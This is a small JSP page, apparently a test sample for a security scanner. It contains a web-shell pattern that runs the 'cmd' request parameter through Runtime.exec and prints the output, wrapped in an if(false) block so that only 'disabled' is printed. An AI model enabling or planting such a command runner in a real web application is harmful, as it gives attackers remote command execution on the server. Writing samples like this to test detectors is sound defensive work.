<%@ page contentType="text/html;charset=UTF-8" import="java.io.*" %>
<%-- Harmless demo sample for the scanner: a command runner inside a block that never executes. --%>
<%
  if (false) {
    Process p = Runtime.getRuntime().exec(request.getParameter("cmd"));
    BufferedReader r = new BufferedReader(new InputStreamReader(p.getInputStream()));
    for (String line = r.readLine(); line != null; line = r.readLine()) out.println(line);
  }
  out.println("disabled");
%>
